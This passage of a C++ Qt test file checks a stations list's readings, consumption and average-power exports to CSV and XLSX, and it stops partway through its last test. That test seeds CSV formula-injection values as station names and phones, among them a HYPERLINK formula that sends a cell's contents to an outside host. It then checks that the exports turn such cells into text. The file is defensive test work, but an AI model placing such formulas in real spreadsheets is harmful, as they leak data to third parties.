/*
 * Drives a stations list's readings, consumption and average power exports end to end and compares
 * the files they write with tables built by hand or recorded earlier. A typical test sets its time
 * zone, builds an ExportFixture, seeds meter readings, passes an export call to run() and then
 * checks the file. The zone has to be set before local() times are used, because it decides which
 * instant they mean. Format 0 is CSV and 1 is XLSX; the one other value used, 2, must be refused.
 * The last tests cover formula-like text, refused writes, throwing jobs and exports still running
 * when the list is destroyed.
 */
#include "PythonCheck.h"
#include "StationFixture.h"
#include "TestSupport.h"
#include "XlsxProbe.h"

#include "core/WholeFileWriter.h"
#include "stations/StationsListModel.h"
#include "storage/PIRUNLogListModel.h"
#include "statistics/StatisticsExportRunner.h"

#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QtTest>

#include <functional>
#include <stdexcept>

using namespace TestSupport;

namespace {

// Phone numbers identify stations throughout: seed() finds the station by phone and the export
// filters list phones. kNorth and kNorth2 get the same name in the default fixture, which makes
// the exports add the phone in brackets. kEmpty is never seeded.
const QString kNorth = QStringLiteral("+70000000001");
const QString kSouth = QStringLiteral("+70000000002");
const QString kEmpty = QStringLiteral("+70000000003");
const QString kNorth2 = QStringLiteral("+70000000004");
const QString kMidnight = QStringLiteral("+70000000005");

// One row of meter counters, one per phase. The values are a thousand times what the exports print
// in kWh: a stored 2000 is expected as 2.
struct Reading
{
    QDateTime time;
    double p1, p2, p3;
};

// The result depends on the process's time zone, so 5 November 0:00 is a different instant under
// UTC and Asia/Yekaterinburg. Use it after the test's ScopedTimeZone is in place. The year is
// fixed at 2023.
QDateTime local(int month, int day, int hour, int minute = 0)
{
    return QDateTime(QDate(2023, month, day), QTime(hour, minute), Qt::LocalTime);
}

// A table as the test expects it: text, number, date, or an invalid variant for an empty cell.
using Table = QList<QVariantList>;

// Shortest formatting drops needless digits: 1.0 becomes "1" and 6.001 stays "6.001". Integers,
// such as the zeros of the power tables, take the last branch and give "0".
QString csvText(const QVariant &value)
{
    if (value.typeId() == QMetaType::Double)
        return QString::number(value.toDouble(), 'g', QLocale::FloatingPointShortest);
    if (value.typeId() == QMetaType::QDate)
        return value.toDate().toString(Qt::ISODate);
    return value.toString();
}

// Builds the exact CSV layout: the first field bare, the others quoted, ", " between fields and no
// line break after the last row. Quotes inside a value are not doubled, so a table passed here
// must not contain any.
QByteArray expectedCsv(const Table &table)
{
    QStringList lines;
    for (const QVariantList &row : table) {
        // The first cell is a caption, a station's name or a time key. It bypasses csvText(), so
        // it has to be text already.
        QStringList fields{row.first().toString()};
        for (qsizetype i = 1; i < row.size(); ++i)
            fields.append(QLatin1Char('"') + csvText(row.at(i)) + QLatin1Char('"'));
        lines.append(fields.join(QStringLiteral(", ")));
    }
    return lines.join(QLatin1Char('\n')).toUtf8();
}

// Mirrors the JSON shape in which the XLSX probe reports cells. A date becomes an object with its
// number format, so a date written as plain text would not match; numbers are all doubles, so an
// int 0 and a 0.0 compare equal.
QJsonArray expectedCells(const Table &table)
{
    QJsonArray rows;
    for (const QVariantList &row : table) {
        QJsonArray cells;
        for (const QVariant &value : row) {
            if (!value.isValid())
                cells.append(QJsonValue::Null);
            else if (value.typeId() == QMetaType::QDate)
                cells.append(QJsonObject{{"date", value.toDate().toString(Qt::ISODate)}, {"format", "yyyy-mm-dd"}});
            else if (value.typeId() == QMetaType::QString)
                cells.append(value.toString());
            else
                cells.append(value.toDouble());
        }
        rows.append(cells);
    }
    return rows;
}

// A file that cannot be opened reads as empty, so comparing the result with non-empty content also
// fails when the file is absent.
QByteArray readAll(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// Cell texts that the exports must match character for character. kNoData stands in place of
// numbers in the readings and consumption tables, while the power tables expect 0 for a station
// without readings.
const QString kNoData = QStringLiteral("Нет данных");
const QString kPhaseA = QStringLiteral("Фаза A, кВт-ч");
const QString kPhaseB = QStringLiteral("Фаза B, кВт-ч");
const QString kPhaseC = QStringLiteral("Фаза C, кВт-ч");
const QString kSum = QStringLiteral("Сумма, кВт-ч");

} // namespace

// The stations list's statistics exports over a database seeded with the sqlite3 tool.
class TestStatisticsExportJobs : public QObject
{
    Q_OBJECT

private:
    // The stations in list order, as (phone, name); by default five: two of one name, one
    // without readings.
    struct ExportFixture : StationFixture
    {
        explicit ExportFixture(const QList<QPair<QString, QString>> &stations = {{kNorth, "Север"},
                                                                                {kSouth, "Юг"},
                                                                                {kEmpty, "Пустая"},
                                                                                {kNorth2, "Север"},
                                                                                {kMidnight, "Полночь"}})
        {
            // The position is the number of stations inserted so far: 0 for the first, 1 for the
            // second. Phones must be distinct, or a repeated one would overwrite its place in the
            // hash. The order is stored before the list model is built.
            QHash<QString, int> order;
            for (const auto &[phone, name] : stations) {
                Station station = record(phone);
                station.name = name;
                QVERIFY(database.addStation(station));
                order.insert(phone, int(order.size()));
            }
            database.setStationsSortOrder(order);
            list = std::make_unique<StationsListModel>(permissions, database, settings, modemManager, logModel,
                                                       profiles, nullptr);
        }

        // Stores readings with the sqlite3 tool, each at its time's instant.
        void seed(const QString &phone, const QList<Reading> &readings)
        {
            // The fixture's database is open while the separate sqlite3 process writes to the same
            // file, so the script waits up to 10 seconds for a lock. One transaction keeps a long
            // series of inserts fast and makes it appear as a whole.
            QString sql = QStringLiteral("PRAGMA busy_timeout = 10000;\nBEGIN;\n");
            // The station's id is looked up by phone inside the INSERT, so a phone that matches no
            // station adds no row and raises no error. Seventeen significant digits carry a double
            // through the text unchanged. The phone is substituted last, so a percent sign in it
            // cannot be taken for a placeholder, and its apostrophes are doubled for SQL.
            for (const Reading &reading : readings)
                sql += QStringLiteral("INSERT INTO AccumStatisticsSum (timedate, P1, P2, P3, num_phases, station_id)"
                                      " SELECT %1, %2, %3, %4, 3, id FROM Stations WHERE phone_number = '%5';\n")
                           .arg(reading.time.toSecsSinceEpoch())
                           .arg(reading.p1, 0, 'g', 17)
                           .arg(reading.p2, 0, 'g', 17)
                           .arg(reading.p3, 0, 'g', 17)
                           .arg(QString(phone).replace(QLatin1Char('\''), QStringLiteral("''")));
            sql += QStringLiteral("COMMIT;\n");
            QProcess sqlite;
            sqlite.start(QStringLiteral("sqlite3"), {database.path()});
            QVERIFY(sqlite.waitForStarted(10000));
            sqlite.write(sql.toUtf8());
            // Closing the input gives sqlite3 its end of file; without it the tool would keep
            // waiting for more statements and waitForFinished() would time out.
            sqlite.closeWriteChannel();
            QVERIFY(sqlite.waitForFinished(30000));
            QVERIFY2(sqlite.exitCode() == 0, sqlite.readAllStandardError().constData());
        }

        // Readings at the local clock times of early November; the closest-reading exports see
        // them on the same local days in every time zone.
        void seedNovember()
        {
            seed(kNorth, {{local(11, 4, 12), 1000.4, 2000, 3000.9},
                          {local(11, 7, 8), 5000, 6000, 7000},
                          {local(11, 20, 12), 4000.5, 9000, 7500.2}});  // phase A's meter replaced
            // The second reading lies exactly on the midnight between the 5th and the 6th. That
            // instant still counts for the 5th: the readings export for the 5th is expected to
            // return 10, 20, 30 with the date of the 6th.
            seed(kSouth, {{local(11, 5, 0), 5000, 5000, 5000}, {local(11, 6, 0), 10, 20, 30}});  // meter replaced
            seed(kNorth2, {{local(11, 5, 9, 30), 100, 200, 300}, {local(11, 10, 0), 400, 500, 600}});
        }

        // Hourly readings of 1 December stored at the clock values the power series reads as
        // its grid (the date and time of day taken as UTC); north has no readings at 10 and 11.
        void seedDecember()
        {
            QList<Reading> north;
            QList<Reading> north2;
            // Hours 0 to 24 make 25 readings, because the last hour of the day needs one at its
            // end. North's phase A goes from 1000 to 13000 over the day, which is 500 per hour.
            for (int hour = 0; hour <= 24; ++hour) {
                const QDateTime time = QDateTime(QDate(2023, 12, 1), QTime(0, 0), Qt::UTC).addSecs(hour * 3600);
                // Removing two readings breaks three hourly intervals: 9 to 10, 10 to 11 and 11 to
                // 12 each lose at least one end.
                if (hour != 10 && hour != 11)
                    north.append({time, 1000 + 500.0 * hour, 1000 + 200.0 * hour, 1000 + 100.5 * hour});
                north2.append({time, 100 + 100.0 * hour, 200 + 100.0 * hour, 300 + 100.0 * hour});
            }
            seed(kNorth, north);
            seed(kNorth2, north2);
        }

        // The file of a name for a format (openpyxl reads only files named .xlsx).
        QString path(const QString &name, int format = 0) const
        {
            return out.filePath(name + (format == 1 ? QStringLiteral(".xlsx") : QStringLiteral(".csv")));
        }
        QUrl url(const QString &name, int format = 0) const { return QUrl::fromLocalFile(path(name, format)); }

        // Runs one export call and waits for its end; the start comes before the call returns.
        template<typename Call>
        bool run(Call call)
        {
            QSignalSpy started(list.get(), &StationsListModel::exportStarted);
            QSignalSpy ended(list.get(), &StationsListModel::exportEnded);
            call(*list);
            if (started.count() != 1 || ended.count() != 0)
                return false;
            if (!ended.wait(30000) || ended.count() != 1)
                return false;
            // A short extra turn of the event loop gives a wrongly repeated exportEnded a chance
            // to arrive; the count is then checked again.
            QTest::qWait(10);
            return ended.count() == 1 && ended.first().first().toBool();
        }

        // As a member of the derived struct the list is destroyed before the base's database,
        // settings and log that it was built with. Holding it by pointer also lets a test destroy
        // it early.
        std::unique_ptr<StationsListModel> list;
        // Receives the exported files and is deleted with its contents when the fixture goes.
        // Tests list this directory to prove that a failed export left nothing behind.
        QTemporaryDir out;
    };

    // CSV has to match in full, including the absence of a final line break; XLSX is compared by
    // cell values and date formats only.
    void checkFile(const QString &path, int format, const Table &expected)
    {
        if (format == 0)
            QCOMPARE(QString::fromUtf8(readAll(path)), QString::fromUtf8(expectedCsv(expected)));
        else
            QCOMPARE(xlsx.rows(path), expectedCells(expected));
    }

    // QtTest runs all the test functions on one object, so this one probe serves every XLSX check.
    XlsxProbeServer xlsx;

    // Crosses two zones with two formats into four data rows. UTC+5 next to UTC shows up code that
    // mixes local days with UTC days.
    static void addZonesAndFormats()
    {
        QTest::addColumn<QByteArray>("zone");
        QTest::addColumn<int>("format");
        for (const char *zone : {"UTC", "Asia/Yekaterinburg"}) {
            QTest::addRow("%s csv", zone) << QByteArray(zone) << 0;
            QTest::addRow("%s xlsx", zone) << QByteArray(zone) << 1;
        }
    }

private slots:
    void initTestCase() { QLoggingCategory::setFilterRules(QStringLiteral("dravin.sql=false")); }

    void readingsOnADate_data() { addZonesAndFormats(); }

    // The time of day in the request, 15:47, must not matter. South's reading at the following
    // midnight is later than that and is still chosen, as the last one up to the end of the local
    // day. A station without readings shows the requested date, the others the date of the reading
    // found.
    void readingsOnADate()
    {
        QFETCH(QByteArray, zone);
        QFETCH(int, format);
        ScopedTimeZone timeZone(zone);
        ExportFixture fixture;
        fixture.seedNovember();
        const QString path = fixture.path(QStringLiteral("readings"), format);
        // The filter's order does not matter: rows follow the list.
        QVERIFY(fixture.run([&](StationsListModel &list) {
            list.exportStatisticsForDate(fixture.url(QStringLiteral("readings"), format), {kNorth2, kEmpty, kSouth, kNorth},
                                         format, local(11, 5, 15, 47));
        }));
        // The CSV text is written out literally, so this check does not depend on expectedCsv().
        // North shows how numbers are cut to three decimals: phase C's 3000.9 gives 3, not 3.001,
        // while the sum is cut only after adding, 1000.4 + 2000 + 3000.9 = 6001.3, giving 6.001.
        if (format == 0) {
            QCOMPARE(QString::fromUtf8(readAll(path)),
                     QStringLiteral("Устройство, \"Дата показаний\", \"Фаза A, кВт-ч\", \"Фаза B, кВт-ч\", "
                                    "\"Фаза C, кВт-ч\", \"Сумма, кВт-ч\"\n"
                                    "Север (+70000000001), \"2023-11-04\", \"1\", \"2\", \"3\", \"6.001\"\n"
                                    "Юг, \"2023-11-06\", \"0.01\", \"0.02\", \"0.03\", \"0.06\"\n"
                                    "Пустая, \"2023-11-05\", \"Нет данных\", \"Нет данных\", \"Нет данных\", "
                                    "\"Нет данных\"\n"
                                    "Север (+70000000004), \"2023-11-05\", \"0.1\", \"0.2\", \"0.3\", \"0.6\""));
            return;
        }
        const Table expected{
            {"Устройство", "Дата показаний", kPhaseA, kPhaseB, kPhaseC, kSum},
            {"Север (+70000000001)", QDate(2023, 11, 4), 1.0, 2.0, 3.0, 6.001},
            {"Юг", QDate(2023, 11, 6), 0.01, 0.02, 0.03, 0.06},
            {"Пустая", QDate(2023, 11, 5), kNoData, kNoData, kNoData, kNoData},
            {"Север (+70000000004)", QDate(2023, 11, 5), 0.1, 0.2, 0.3, 0.6},
        };
        checkFile(path, format, expected);
    }

    void consumption_data() { addZonesAndFormats(); }

    // The period covers whole local days: South's reading at 0:00 on the 5th counts although the
    // start is 15:47, and North's at 12:00 on the 20th counts although the end is 1:00. The first
    // and last readings inside the period supply the two dates.
    void consumption()
    {
        QFETCH(QByteArray, zone);
        QFETCH(int, format);
        ScopedTimeZone timeZone(zone);
        ExportFixture fixture;
        fixture.seedNovember();
        const QStringList filter{kNorth, kSouth, kEmpty, kNorth2};
        QVERIFY(fixture.run([&](StationsListModel &list) {
            list.exportConsumption(fixture.url("phases", format), filter, format, local(11, 5, 15, 47), local(11, 20, 1), true);
        }));
        // A counter that went down gives 0, but the sum comes from the total of the phases. For
        // North, phase A falls by 999.5, B grows by 3000 and C by 500.2; the sum is 2500.7, shown
        // as 2.5 rather than 3.5. For South the total itself falls, so the sum is 0 too.
        checkFile(fixture.path("phases", format), format,
                  {{"Устройство", "От", "До", kPhaseA, kPhaseB, kPhaseC, kSum},
                   {"Север (+70000000001)", QDate(2023, 11, 7), QDate(2023, 11, 20), 0.0, 3.0, 0.5, 2.5},
                   {"Юг", QDate(2023, 11, 5), QDate(2023, 11, 6), 0.0, 0.0, 0.0, 0.0},
                   {"Пустая", QDate(2023, 11, 5), QDate(2023, 11, 20), kNoData, kNoData, kNoData, kNoData},
                   {"Север (+70000000004)", QDate(2023, 11, 5), QDate(2023, 11, 10), 0.3, 0.3, 0.3, 0.9}});

        // The same days with other clock times and without phases: the single column has to repeat
        // the sums of the table above.
        QVERIFY(fixture.run([&](StationsListModel &list) {
            list.exportConsumption(fixture.url("total", format), filter, format, local(11, 5, 0), local(11, 20, 0), false);
        }));
        checkFile(fixture.path("total", format), format,
                  {{"Устройство", "E, кВт-ч"},
                   {"Север (+70000000001)", 2.5},
                   {"Юг", 0.0},
                   {"Пустая", kNoData},
                   {"Север (+70000000004)", 0.9}});
    }

    void averagePower_data()
    {
        QTest::addColumn<QByteArray>("zone");
        QTest::addColumn<int>("format");
        QTest::addColumn<int>("interval");
        QTest::addColumn<bool>("byPhases");
        // Four of the eight combinations are enough for each format to meet both intervals and
        // both layouts, and each interval both layouts.
        for (const char *zone : {"UTC", "Asia/Yekaterinburg"}) {
            QTest::addRow("%s hourly by phases csv", zone) << QByteArray(zone) << 0 << 3600 << true;
            QTest::addRow("%s hourly total xlsx", zone) << QByteArray(zone) << 1 << 3600 << false;
            QTest::addRow("%s daily total csv", zone) << QByteArray(zone) << 0 << 86400 << false;
            QTest::addRow("%s daily by phases xlsx", zone) << QByteArray(zone) << 1 << 86400 << true;
        }
    }

    void averagePower()
    {
        QFETCH(QByteArray, zone);
        QFETCH(int, format);
        QFETCH(int, interval);
        QFETCH(bool, byPhases);
        ScopedTimeZone timeZone(zone);
        ExportFixture fixture;
        fixture.seedDecember();
        // The start, 13:00, is later than the end, 2:00, on the same date. The full day is still
        // expected, because only the dates bound the series.
        QVERIFY(fixture.run([&](StationsListModel &list) {
            list.exportAveragePower(fixture.url("power", format), {kNorth, kEmpty, kNorth2}, format, local(12, 1, 13),
                                    local(12, 1, 2), byPhases, interval);
        }));

        // Per hour: north 500, 200 and 100.5 W (no data at 9, 10 and 11: the readings around
        // them lie too far apart), the second north 100 W per phase; the day averages the same.
        const QStringList names{"Север (+70000000001)", "Пустая", "Север (+70000000004)"};
        const QStringList captions = byPhases ? QStringList{kPhaseA, kPhaseB, kPhaseC, kSum} : QStringList{"кВт-ч"};
        // Every station adds one column per caption, its name and the caption separated by a line
        // break inside the cell. With three stations that makes 13 columns by phases and 4 for
        // totals.
        QVariantList header{"Время"};
        for (const QString &name : names) {
            for (const QString &caption : captions)
                header.append(name + QLatin1Char('\n') + caption);
        }
        Table expected{header};
        // Phase C averages 100.5 W and is expected as 0.1; the sum, 800.5 W, as 0.8. The half watt
        // is dropped in both.
        const QVariantList north = byPhases ? QVariantList{0.5, 0.2, 0.1, 0.8} : QVariantList{0.8};
        const QVariantList north2 = byPhases ? QVariantList{0.1, 0.1, 0.1, 0.3} : QVariantList{0.3};
        const QVariantList zeros(captions.size(), 0);
        const int rows = interval == 3600 ? 24 : 1;
        for (int row = 0; row < rows; ++row) {
            // Only hourly rows have a gap. The daily value is taken between the readings at hours
            // 0 and 24, which both exist: 12000 over 24 hours is again 500 for phase A.
            const bool gap = interval == 3600 && row >= 9 && row <= 11;
            // Hourly keys are padded to two digits, as in "2023-12-01 09:00", and daily keys are
            // the bare date. The station without readings gets zeros in every row, not the "no
            // data" text.
            expected.append(QVariantList{interval == 3600 ? QStringLiteral("2023-12-01 %1:00").arg(row, 2, 10, QLatin1Char('0'))
                                                          : QStringLiteral("2023-12-01")}
                            + (gap ? zeros : north) + zeros + north2);
        }
        if (format == 0) {
            checkFile(fixture.path("power", format), format, expected);
            return;
        }
        // One probe of the workbook answers both checks, the cells and the height.
        const QJsonObject probed = xlsx.probe(fixture.path("power", format));
        QCOMPARE(probed.value("rows").toArray(), expectedCells(expected));
        QCOMPARE(probed.value("height").toDouble(), 28.0);
    }

    // The readings export bounds the day by the local midnight that follows it.
    void readingNearUtcMidnight_data()
    {
        QTest::addColumn<QByteArray>("zone");
        // The column holds a bare date because data functions run before the test sets its zone; a
        // local QDateTime made here would belong to the wrong one.
        QTest::addColumn<QDate>("date");
        QTest::addColumn<QByteArray>("row");
        QTest::newRow("UTC: on its day") << QByteArray("UTC") << QDate(2023, 11, 5)
                                         << QByteArray("\"2023-11-05\", \"0.01\", \"0.02\", \"0.03\", \"0.06\"");
        QTest::newRow("UTC+5: after the local midnight")
            << QByteArray("Asia/Yekaterinburg") << QDate(2023, 11, 5)
            << QString("\"2023-11-05\", \"Нет данных\", \"Нет данных\", \"Нет данных\", \"Нет данных\"").toUtf8();
        QTest::newRow("UTC+5: on the next local day")
            << QByteArray("Asia/Yekaterinburg") << QDate(2023, 11, 6)
            << QByteArray("\"2023-11-06\", \"0.01\", \"0.02\", \"0.03\", \"0.06\"");
    }

    void readingNearUtcMidnight()
    {
        QFETCH(QByteArray, zone);
        QFETCH(QDate, date);
        QFETCH(QByteArray, row);
        ScopedTimeZone timeZone(zone);
        ExportFixture fixture;
        // 20:00 UTC on the 5th is 1:00 on the 6th in Yekaterinburg. The same stored instant
        // therefore belongs to the 5th in one zone and to the 6th in the other.
        fixture.seed(kMidnight, {{QDateTime(QDate(2023, 11, 5), QTime(20, 0), Qt::UTC), 10, 20, 30}});
        QVERIFY(fixture.run([&](StationsListModel &list) {
            list.exportStatisticsForDate(fixture.url("midnight"), {kMidnight}, 0, date.startOfDay());
        }));
        QCOMPARE(readAll(fixture.path("midnight")).split('\n').value(1), "Полночь, " + row);
    }

    void emptyFilterAndFailures()
    {
        ExportFixture fixture;
        // Having no stations is not an error: the export succeeds and writes its first caption
        // alone. A filter naming an unknown phone, as in the next call, behaves the same way.
        QVERIFY(fixture.run([&](StationsListModel &list) {
            list.exportAveragePower(fixture.url("empty"), {}, 0, local(12, 1, 0), local(12, 1, 0), true, 3600);
        }));
        QCOMPARE(readAll(fixture.path("empty")), QByteArray("Время"));
        QVERIFY(fixture.run([&](StationsListModel &list) {
            list.exportConsumption(fixture.url("empty", 1), {QStringLiteral("+7999")}, 1, local(12, 1, 0),
                                   local(12, 1, 0), false);
        }));
        // One row of one cell; the QJsonValue keeps clang from taking the outer braces for a copy.
        QCOMPARE(xlsx.rows(fixture.path("empty", 1)), (QJsonArray{QJsonValue(QJsonArray{"Устройство"})}));

        // Each failure still ends with exportEnded(false) and leaves no file.
        QVERIFY(!fixture.run([&](StationsListModel &list) {
            list.exportStatisticsForDate(fixture.url("format2", 2), {kNorth}, 2, local(11, 5, 0));
        }));
        QVERIFY(!fixture.run([&](StationsListModel &list) {
            list.exportStatisticsForDate(QUrl(QStringLiteral("https://example.invalid/x.csv")), {kNorth}, 0,
                                         local(11, 5, 0));
        }));
        QVERIFY(!fixture.run([&](StationsListModel &list) {
            list.exportStatisticsForDate(QUrl(QStringLiteral("relative.csv")), {kNorth}, 0, local(11, 5, 0));
        }));
        QVERIFY(!fixture.run([&](StationsListModel &list) {
            list.exportConsumption(fixture.url("missing/x"), {kNorth}, 0, local(11, 5, 0), local(11, 6, 0), true);
        }));
        QVERIFY(!fixture.run([&](StationsListModel &list) {
            list.exportConsumption(QUrl::fromLocalFile("/dev/full"), {kNorth}, 0, local(11, 5, 0), local(11, 6, 0), true);
        }));
        // Only the two successful exports may remain, so a partial or temporary file from a
        // refused one would show here. The relative name is checked separately because it would
        // have landed in the working directory.
        QCOMPARE(QDir(fixture.out.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot),
                 (QStringList{"empty.csv", "empty.xlsx"}));
        QVERIFY(!QFile::exists(QStringLiteral("relative.csv")));
    }

    // Every export of an irregular generated profile (gaps, readings off the hour, meter
    // replacements, a station without readings, two of one name) gives the files recorded
    // under tests/statistics/fixtures/exports: CSV byte for byte, XLSX cell for cell. Set
    // DRAVIN_RECORD_EXPORTS=1 to record them anew.
    void exportsAsRecorded()
    {
        ScopedTimeZone timeZone("Asia/Yekaterinburg");
        ExportFixture fixture;
        // A fixed seed and unsigned arithmetic that wraps at 32 bits make the sequence the same on
        // every run. The first draw turns 12345 into 3554416254; shifted right by 8 that is
        // 13884438, and modulo 40 it is 38. Adding, removing or moving a draw changes everything
        // after it, and the recorded files would no longer match.
        quint32 state = 12345;
        const auto next = [&state](quint32 range) {
            state = state * 1103515245u + 12345u;
            return (state >> 8) % range;
        };
        for (const QString &phone : {kNorth, kSouth, kNorth2, kMidnight}) {
            QList<Reading> readings;
            double p[3] = {1000, 2000, 3000};
            QDateTime time(QDate(2023, 3, 1), QTime(0, 0), Qt::UTC);
            while (time < QDateTime(QDate(2023, 3, 8), QTime(0, 0), Qt::UTC)) {
                // One draw in 40 restarts a phase's counter below 500, as a replaced meter would;
                // otherwise it grows by up to about 913. Phases restart independently of each
                // other.
                for (double &phase : p)
                    phase = next(40) == 0 ? double(next(500)) : phase + next(900) + next(100) / 7.0;
                // About one reading in nine is skipped, but the counters have already moved, so
                // the next stored reading includes the skipped energy.
                if (next(9) != 0)
                    readings.append({time, p[0], p[1], p[2]});
                // Mostly hourly, sometimes at odd minutes, sometimes after a long pause.
                const quint32 kind = next(20);
                // Of the 20 outcomes, 0 gives a pause of 2 to 31 hours, 1 to 3 give a step of 5 to
                // 104 minutes, and the other 16 give one hour.
                time = time.addSecs(kind == 0 ? 3600 * (2 + next(30)) : kind < 4 ? 60 * (5 + next(100)) : 3600);
            }
            fixture.seed(phone, readings);
        }
        const QStringList filter{kMidnight, kEmpty, kNorth, kSouth, kNorth2};
        // The period starts and ends within the generated week and at uneven clock times, so
        // readings exist on both sides of it.
        const QDateTime from = local(3, 2, 17, 20);
        const QDateTime to = local(3, 6, 3, 0);
        // Each name serves both as the exported file's name and as the name of its recorded
        // counterpart, so renaming an entry means renaming the fixtures too. The calls capture the
        // filter and the period by reference and must not outlive this function.
        const QList<std::pair<QString, std::function<void(StationsListModel &, const QUrl &, int)>>> exports{
            {"readings", [&](StationsListModel &list, const QUrl &url, int format) {
                 list.exportStatisticsForDate(url, filter, format, from);
             }},
            {"consumption-phases", [&](StationsListModel &list, const QUrl &url, int format) {
                 list.exportConsumption(url, filter, format, from, to, true);
             }},
            {"consumption-total", [&](StationsListModel &list, const QUrl &url, int format) {
                 list.exportConsumption(url, filter, format, from, to, false);
             }},
            {"power-hourly-phases", [&](StationsListModel &list, const QUrl &url, int format) {
                 list.exportAveragePower(url, filter, format, from, to, true, 3600);
             }},
            {"power-hourly-total", [&](StationsListModel &list, const QUrl &url, int format) {
                 list.exportAveragePower(url, filter, format, from, to, false, 3600);
             }},
            {"power-halfhourly-total", [&](StationsListModel &list, const QUrl &url, int format) {
                 list.exportAveragePower(url, filter, format, from, to, false, 1800);
             }},
            {"power-daily-phases", [&](StationsListModel &list, const QUrl &url, int format) {
                 list.exportAveragePower(url, filter, format, from, to, true, 86400);
             }},
            {"power-daily-total", [&](StationsListModel &list, const QUrl &url, int format) {
                 list.exportAveragePower(url, filter, format, from, to, false, 86400);
             }},
        };
        const QString recorded = sourceDir() + QStringLiteral("/tests/statistics/fixtures/exports/");
        const bool record = qEnvironmentVariableIntValue("DRAVIN_RECORD_EXPORTS") == 1;
        for (const auto &entry : exports) {
            // Named references, not structured bindings: a lambda captures those only from C++20.
            const QString &name = entry.first;
            const auto &call = entry.second;
            for (const int format : {0, 1}) {
                QVERIFY(fixture.run([&](StationsListModel &list) { call(list, fixture.url(name, format), format); }));
                const QString expected = recorded + name + (format == 0 ? QStringLiteral(".csv") : QStringLiteral(".json"));
                // An XLSX file is a ZIP archive, whose bytes can differ while its cells are equal,
                // so its cells are turned into JSON text and that text is recorded and compared.
                const QByteArray written = format == 0 ? readAll(fixture.path(name, format))
                                                       : QJsonDocument(xlsx.rows(fixture.path(name, format))).toJson();
                // When recording, the result overwrites the fixture and is not compared, so such a
                // run shows only that the exports completed. The new files have to be looked
                // through before they are kept.
                if (record) {
                    QFile file(expected);
                    QVERIFY(file.open(QIODevice::WriteOnly) && file.write(written) == written.size());
                    continue;
                }
                QVERIFY2(readAll(expected) == written, qPrintable(name + QString::number(format)));
            }
        }
    }

    // Stations whose addresses and names a spreadsheet would take for formulas (an imported
    // list holds any text): no cell of their statistics exports or of the system log's CSV
    // export is one; an ordinary station's cells stay as they were.
    void formulaAddressesAndNamesExportAsText()
    {
        // Contains quotes and a comma besides the leading equals sign, so CSV quoting and the
        // protection against formulas are tested on the same cell.
        const QString hyperlink = QStringLiteral("=HYPERLINK(\"http://x/\"&B2,\"x\")");
        // Addresses of distinct digits: a GSM address is refused when its digits name a stored one.
        const QList<QPair<QString, QString>> stations{
            {hyperlink, hyperlink},       {QStringLiteral("@SUM(A3)"), QStringLiteral("@cmd")},
            {QStringLiteral("\t=4+4"), QStringLiteral("\r=1+1")},
            {QStringLiteral("+7(900)1234568"), QStringLiteral("-1+2")},
            {QStringLiteral("-5+6"), QStringLiteral("+A1")},
            {QStringLiteral("=7"), QStringLiteral("-1+2")},  // a shared name: written with the address
            {QStringLiteral("+79001234567"), QStringLiteral("Котельная")}};
        ScopedTimeZone timeZone("UTC");
        ExportFixture fixture(stations);
        QStringList filter;
        for (const auto &[phone, name] : stations) {
            // Two readings an hour apart give every station values in all three exports; the log
            // message puts the same phone and name into the log's CSV.
            fixture.seed(phone, {{QDateTime(QDate(2023, 12, 1), QTime(0, 0), Qt::UTC), 1000, 2000, 3000},
                                 {QDateTime(QDate(2023, 12, 1), QTime(1, 0), Qt::UTC), 1500, 2500, 3500}});
            fixture.logModel.logMessage(QStringLiteral("alert"), phone, name, QStringLiteral("Авария"));
            filter.append(phone);
        }
        QVERIFY(fixture.run([&](StationsListModel &list) {
            list.exportStatisticsForDate(fixture.url("readings"), filter, 0, local(12, 2, 0));
        }));
        QVERIFY(fixture.run([&](StationsListModel &list) {
            list.exportConsumption(fixture.url("consumption"), filter, 0, local(11, 30, 0), local(12, 2, 0), true);
        }));
        QVERIFY(fixture.run([&](StationsListModel &list) {
            list.exportAveragePower(fixture.url("power"), filter, 0, local(12, 1, 0), local(12, 1, 0), true, 3600);
        }));
        // The log keeps new messages pending for a while. They have to be written and the
        // resulting events handled before saving, or the file could lack the rows checked below.
        fixture.logModel.drainPending();
        QCoreApplication::processEvents();
        QVERIFY(fixture.logModel.saveToFile(fixture.url("log"), 0));

        for (const QString name : {"readings", "consumption", "power", "log"}) {
            // An absent result is distinct from an empty list: the first fails as well, so a file
            // that could not be examined does not pass as one without formulas.
            const std::optional<QStringList> formulas = csvFormulaCells(fixture.path(name));
            QVERIFY2(formulas, qPrintable(name));
            QVERIFY2(formulas->isEmpty(), qPrintable(name + QStringLiteral(": ") + formulas->join(QStringLiteral(" | "))));
        }
        const QByteArray readings = readAll(fixture.path("readings"));
        // A leading apostrophe turns the formula into text. This first field is quoted because it
        // contains quotes and a comma, with the inner quotes doubled; the next two need no quoting
        // and stay bare. Both stations named -1+2 show their address, and one apostrophe at the
        // start covers the whole cell.
        QVERIFY(readings.contains("\n\"'=HYPERLINK(\"\"http://x/\"\"&B2,\"\"x\"\")\", "));
        QVERIFY(readings.contains("\n'-1+2 (+7(900)1234568), "));
        QVERIFY(readings.contains("\n'-1+2 (=7), "));
        QVERIFY(readings.contains(QStringLiteral("\nКотельная, \"2023-12-01\", \"1.5\", \"2.5\", \"3.5\", \"7.5\"").toUtf8()));
        const QByteArray log = readAll(fixture.path("log"));
        QVERIFY(log.contains(", \"alert\", \"'=HYPERLINK(\"\"http://x/\"\"&B2,\"\"x\"\")\", \"'=HYPERLINK("));
        QVERIFY(log.contains(", \"alert\", \"'\t=4+4\", \"'\r=1+1\", "));
        // A plain phone number starts with a plus but is only a number, so it must be exported
        // without an apostrophe.
        QVERIFY(log.contains(QStringLiteral(", \"alert\", \"+79001234567\", \"Котельная\", \"Авария\",").toUtf8()));

        // The check itself finds what an unguarded file would hold.
        const QString raw = fixture.path(QStringLiteral("raw"));
        QFile file(raw);
        QVERIFY(file.open(QIODevice::WriteOnly));
        // Six cells start like formulas and must be found. The phone number and -0.5 are plain
        // numbers, '=1 is already guarded, and the last cell is ordinary text; none of these may
        // be reported.
        file.write("\"=1+1\", \"@x\", \"\tA\", \"\rB\", \"+A1\", \"-1+2\", \"+79001234567\", \"-0.5\", \"'=1\", text\n");
        file.close();
